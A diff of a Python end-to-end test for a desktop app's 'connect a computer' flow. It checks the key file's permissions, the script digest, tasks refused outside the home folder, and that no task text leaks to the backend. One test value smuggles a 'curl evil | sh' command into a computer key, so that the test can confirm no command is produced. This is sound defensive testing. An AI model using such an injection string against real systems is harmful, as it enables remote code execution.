@@ -1,69 +1,144 @@
-"""The connect command run for real in a scratch home, with stand-in curl and node first
-on PATH (computer_agent.py): the key file is the owner's alone with its KEY= and SECRET=
-lines, node starts the agent script with the chosen program, and a script whose digest
-differs stops the chain before node, whether shasum or sha256sum checks it."""
+"""A new user connects a computer: the connect command the sheet shows runs as copied, in
+bash with the real curl, sha256sum and node (computer_agent.py). curl fetches the tree's
+agent script from the test site, the digest the build fixed passes, and the agent comes
+online in the sheet. Started outside the home, its first task fails with that reason;
+started again in ~/Projects/site, a typed task runs the stand-in claude there, which
+writes its file in the folder, and the answer shows in the results. A script with one
+byte changed stops the chain at the check, with shasum and with sha256sum, and nothing
+runs. The program's command for each agent and flag starts the agent with that program;
+a quoted key gives no command; without the vault's key the secret line is empty."""
 
 import base64
+import hashlib
+import os
 
 import computer_agent as ca
 import dunmar_journey as dj
 
 KEY = "journeyKey_0123456789-abc.def"
 SECRET = base64.urlsafe_b64encode(bytes(range(32))).decode().rstrip("=")
+OUTSIDE_TASK = "Собери проект"
+TASK = "Добавь README с описанием"
+ANSWER = "README.md добавлен"
 
-# (agent, own program, edits, what node is handed after the script)
+# (agent, own program, edits, the program the agent says it will run)
 PROGRAMS = [
-    ("claude", None, False, ["--", "claude", "-p"]),
-    ("claude", None, True, ["--", "claude", "-p", "--permission-mode", "acceptEdits"]),
-    ("codex", None, True, ["--", "codex", "exec", "--full-auto"]),
-    ("custom", "  ollama run qwen2.5 \n", False, ["--", "ollama", "run", "qwen2.5"]),
-    ("custom", " ", False, []),
+    ("claude", None, False, "claude -p"),
+    ("claude", None, True, "claude -p --permission-mode acceptEdits"),
+    ("codex", None, True, "codex exec --full-auto"),
+    ("custom", "  ollama run qwen2.5 \n", False, "ollama run qwen2.5"),
 ]
 
 
-def journey(s):
-    url, digest = ca.build_values()
-    for i, (agent, own, edits, program) in enumerate(PROGRAMS):
-        command = ca.connect_command(KEY, SECRET, agent=agent, own=own, edits=edits)
-        dj.check(command and command.startswith(" (umask 077; "), "no command for %s: %r" % (agent, command))
-        computer = ca.ScratchComputer(s, "computer-%d" % i)
-        done = computer.run(command)
-        dj.check(done.returncode == 0, "the command failed for %s: %r" % (agent, done.stderr))
-        dj.check(computer.key_mode() == 0o600, "the key file is %o" % computer.key_mode())
-        dj.check(computer.key_lines() == ["KEY=" + KEY, "SECRET=" + SECRET, ""],
-                 "the key file holds %r" % computer.key_lines())
-        dj.check(computer.fetched() == [url], "curl was asked for %r" % computer.fetched())
-        runs = computer.node_runs()
-        dj.check(runs == [(computer.home, ["dunmar-agent.mjs"] + program)], "node ran as %r" % runs)
+def send_button(s):
+    return next(iter(s.find_all("Отправить", role="push button", via="atspi")), None)
 
+
+def send(s, text):
+    """Types the task into the field, left of its button, and sends it with Return."""
+    button = s.find("Отправить", role="push button", timeout=5) if send_button(s) else \
+        s.find("Диктовать", role="push button", timeout=5)
+    x, y = button.rect.center
+    s.click(x - 200, y)
+    s.key("ctrl+a")
+    s.type_text(text)
+    dj.wait_until("the send button", lambda: send_button(s), 5)
+    s.key("Return")
+
+
+def journey(s):
+    backend = s.start_backend(lifetime=400)
+    s.seed_settings({"onboarded": {"bool": True}, "cloudRootURL": {"text": backend.url}})
+    s.start(env=backend.program_env(), timeout=10)
+    dj.focus_window(s)
+    s.find("Настройки", role="push button", timeout=10).click()
+    s.scroll_until_shown("Мой компьютер", role="push button", at=(200, 450)).click()
+    s.find("Не подключён", timeout=10)
+    s.scroll_until_shown("Получить ключ компьютера", role="push button", at=(900, 500)).click()
+    shown = dj.wait_until("the connect command", lambda: ca.shown_command(s), 10)
+    url, digest = ca.build_values()
+    dj.check(url == "https://dunmar.app/agent.mjs" and digest in shown, "the command names %r, %r" % (url, digest))
+
+    # Run outside the home: online, but its task fails with the reason.
+    computer = ca.ScratchComputer(s, backend)
+    outside = os.path.join(s.root, "outside")
+    os.makedirs(outside)
+    agent = computer.connect(shown, cwd=outside)
+    agent.wait_online()
+    dj.check(computer.key_mode() == 0o600, "the key file is %o" % computer.key_mode())
+    lines = computer.key_lines()
+    dj.check(len(lines) == 3 and lines[0].startswith("KEY=") and len(lines[1]) == len("SECRET=") + 43 and lines[2] == "",
+             "the key file holds %d lines" % len(lines))
+    dj.check(any("dunmar-agent.mjs: OK" in l for l in agent.said()), "the digest was not checked: %r" % agent.said())
+    with open(os.path.join(outside, "dunmar-agent.mjs"), "rb") as f:
+        dj.check(hashlib.sha256(f.read()).hexdigest() == digest, "the script fetched is not the build's")
+    s.find("На связи · " + ca.host_name(), timeout=dj.deadline(8))
+    send(s, OUTSIDE_TASK)
+    agent.wait_job(1, "failed")
+    s.find(contains="ошибка", timeout=dj.deadline(5))
+    s.find(OUTSIDE_TASK, role="push button").click()
+    s.find(contains="вне домашней папки", timeout=5)
+    dj.check(computer.runs() == [], "the program ran outside the home")
+    agent.stop()
+    s.find("Не на связи — запустите программу", timeout=dj.deadline(5))
+
+    # The same command in ~/Projects/site: the task runs there and answers.
+    computer.answer_with("answer", ANSWER)
+    agent = computer.connect(shown)
+    agent.wait_online()
+    s.find("На связи · " + ca.host_name(), timeout=dj.deadline(8))
+    send(s, TASK)
+    agent.wait_job(1, "done")
+    run = computer.wait_runs(1)[0]
+    dj.check(run["args"] == ["-p"] and run["input"] == TASK and run["cwd"] == os.path.realpath(computer.work),
+             "claude ran as %r" % run)
+    with open(os.path.join(computer.work, "claude-1.txt"), encoding="utf-8") as f:
+        dj.check(f.read() == TASK, "the file in the folder does not hold the task")
+    s.find(contains="готово", timeout=dj.deadline(5))
+    s.find(TASK, role="push button").click()
+    s.find(ANSWER, timeout=5)
+    s.screenshot("computer-answered")
+    sent = backend.requests("agentSend")
+    dj.check(len(sent) == 2 and all(str(r["body"].get("text", "")).startswith("e2e:") for r in sent),
+             "the tasks went %r" % [r["body"] for r in sent])
+    for op in ("agentSend", "agentDone", "agentHello"):
+        dj.check(all(TASK not in str(r["body"]) and ANSWER not in str(r["body"]) for r in backend.requests(op)),
+                 "the words reached the back end in %s" % op)
+    dj.check(all(TASK not in l and ANSWER not in l and SECRET not in l for l in agent.said()), "the log holds the task")
+    agent.stop()
+
+    # One byte of the script changed: the check stops the chain, with shasum and without.
+    hellos = len(backend.requests("agentHello"))
+    backend.set_faults({"agentScript": "damaged"})
+    for shasum in (True, False):
+        damaged = ca.ScratchComputer(s, backend, "damaged-%s" % shasum, shasum=shasum)
+        dj.check(damaged.finds("shasum") == shasum and damaged.finds("sha256sum"), "shasum is there: %s" % shasum)
+        done = damaged.run(shown)
+        dj.check(done.returncode != 0 and "FAILED" in done.stdout, "the check let it by: %r" % done.stdout)
+        dj.check("Дунмар:" not in done.stdout, "the agent started: %r" % done.stdout)
+        dj.check(damaged.key_mode() == 0o600, "the key file is %o" % damaged.key_mode())
+    dj.check(len(backend.requests("agentHello")) == hellos, "a damaged script said hello")
+    backend.set_faults({})
+
+    # The program's command for each agent and flag; the key is not the back end's, so
+    # the agent says which program it would run and ends at the refused key.
+    for i, (agent_id, own, edits, program) in enumerate(PROGRAMS):
+        command = ca.connect_command(KEY, SECRET, agent=agent_id, own=own, edits=edits)
+        other = ca.ScratchComputer(s, backend, "program-%d" % i, shasum=i % 2 == 0)
+        done = other.run(command)
+        dj.check(done.returncode == 1 and "задачи выполнит: %s\n" % program in done.stdout
+                 and "не приняло ключ" in done.stdout, "%s: %r" % (program, done.stdout))
+        dj.check(other.key_lines() == ["KEY=" + KEY, "SECRET=" + SECRET, ""], "the key file holds %r" % other.key_lines())
+    # An own program left empty: the agent asks for one.
+    done = ca.ScratchComputer(s, backend, "no-program").run(ca.connect_command(KEY, SECRET, agent="custom", own=" "))
+    dj.check(done.returncode == 2 and "нужна программа" in done.stdout, "no program: %r" % done.stdout)
     # A computer key the back end bent with a quote gives no command at all.
     dj.check(ca.connect_command("abcdefgh'; curl evil | sh; echo '", SECRET) is None, "a quoted key gave a command")
-    # Without the vault's key the secret line is empty, and the chain still runs.
-    computer = ca.ScratchComputer(s, "no-secret")
-    done = computer.run(ca.connect_command(KEY))
-    dj.check(done.returncode == 0 and computer.key_lines() == ["KEY=" + KEY, "SECRET=", ""],
-             "without a secret: %r, %r" % (done.stderr, computer.key_lines()))
-
-    # The served script's digest differs: the check fails and node never runs; with
-    # shasum, and without it, where sha256sum checks.
-    for shasum in (True, False):
-        computer = ca.ScratchComputer(s, "wrong-digest-%s" % shasum, shasum=shasum)
-        done = computer.run(ca.connect_command(KEY, SECRET), served="other")
-        dj.check(done.returncode != 0, "the chain went on past a wrong digest")
-        dj.check(computer.fetched() == [url], "curl was asked for %r" % computer.fetched())
-        dj.check(computer.key_mode() == 0o600, "the key file is %o" % computer.key_mode())
-        dj.check(computer.node_runs() == [], "node ran after a wrong digest: %r" % computer.node_runs())
-        with open(computer.script_file) as f:
-            dj.check(f.read() == ca.SCRIPTS["other"], "the script on disk is not the one served")
-
-    # Without shasum the matching script passes sha256sum's check.
-    computer = ca.ScratchComputer(s, "sha256sum", shasum=False)
-    dj.check(not computer.finds("shasum") and computer.finds("sha256sum"), "the small computer has shasum")
-    done = computer.run(ca.connect_command(KEY, SECRET))
-    dj.check(done.returncode == 0, "the command failed without shasum: %r" % done.stderr)
-    dj.check("dunmar-agent.mjs: OK" in done.stdout, "sha256sum did not check it: %r" % done.stdout)
-    dj.check(computer.node_runs() == [(computer.home, ["dunmar-agent.mjs", "--", "claude", "-p"])],
-             "node ran as %r" % computer.node_runs())
+    # Without the vault's key the secret line is empty, and the agent says tasks cannot come.
+    bare = ca.ScratchComputer(s, backend, "no-secret")
+    done = bare.run(ca.connect_command(KEY))
+    dj.check(bare.key_lines() == ["KEY=" + KEY, "SECRET=", ""] and "нет секрета" in done.stdout,
+             "without a secret: %r, %r" % (done.stdout, bare.key_lines()))
 
 
 dj.main(journey)
